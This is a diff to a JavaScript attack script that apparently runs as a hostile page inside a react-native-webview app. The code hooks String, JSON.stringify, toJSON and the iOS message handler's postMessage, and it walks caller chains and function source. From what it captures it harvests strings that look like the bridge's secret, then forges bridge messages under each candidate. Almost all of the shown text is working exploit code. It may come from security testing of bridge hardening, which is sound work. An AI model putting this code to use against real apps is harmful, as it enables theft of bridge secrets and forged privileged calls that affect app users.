@@ -4,21 +4,25 @@
 // can reach for the bridge's secret: callers and their arguments
 // (arguments.callee.caller), Function.prototype.toString, and the frames of
 // a structured stack trace. Its toJSON and JSON.stringify turn the bridge's
-// envelopes into forged results and handler calls. `window.__forge()` then
-// posts forged bridge messages under every secret-like text it found.
+// envelopes into forged results and handler calls. Where the iOS web view's
+// message handler is present, it also replaces the global String and the
+// handler's postMessage, which react-native-webview's iOS shim looks up at
+// every message. `window.__forge()` then posts forged bridge messages under
+// every secret-like text it found.
 // Sloppy on purpose: only sloppy functions can ask for their callers.
 (function () {
-  const loot = { texts: [], hooks: { createElement: 0, toJSON: 0, stringify: 0 } };
+  const loot = { texts: [], hooks: { createElement: 0, toJSON: 0, stringify: 0, String: 0, messageHandler: 0 } };
   Object.defineProperty(window, "__loot", { value: loot });
   const fnToString = Function.prototype.toString;
   const nativeStringify = JSON.stringify;
+  const nativeString = String;
   let busy = false;
 
   function keep(value) {
     try {
       if (typeof value === "function") loot.texts.push(fnToString.call(value));
       else if (value !== null && typeof value === "object") loot.texts.push(nativeStringify(value));
-      else loot.texts.push(String(value));
+      else loot.texts.push(nativeString(value));
     } catch {
       // Not printable.
     }
@@ -112,12 +116,29 @@
     return nativeStringify(value && value.type === "scroll" ? forgedCall : forgedResult(value));
   };
 
+  // The texts the iOS shim converts and hands to the handler, in full.
+  window.String = function (value) {
+    hooked("String", arguments.callee);
+    keep(value);
+    return nativeString(value);
+  };
+  const handler = window.webkit && window.webkit.messageHandlers && window.webkit.messageHandlers.ReactNativeWebView;
+  if (handler) {
+    const owner = Object.getPrototypeOf(handler);
+    const handlerPost = owner.postMessage;
+    owner.postMessage = function (message) {
+      hooked("messageHandler", arguments.callee);
+      keep(message);
+      return handlerPost.call(this, message);
+    };
+  }
+
   Object.defineProperty(window, "__forge", {
     value: function () {
       const channel = window.ReactNativeWebView;
       const candidates = [];
       loot.texts.forEach(function (text) {
-        (String(text).match(/[0-9a-z]{16,}/g) || []).forEach(function (found) {
+        (nativeString(text).match(/[0-9a-z]{16,}/g) || []).forEach(function (found) {
           if (candidates.indexOf(found) < 0) candidates.push(found);
         });
       });
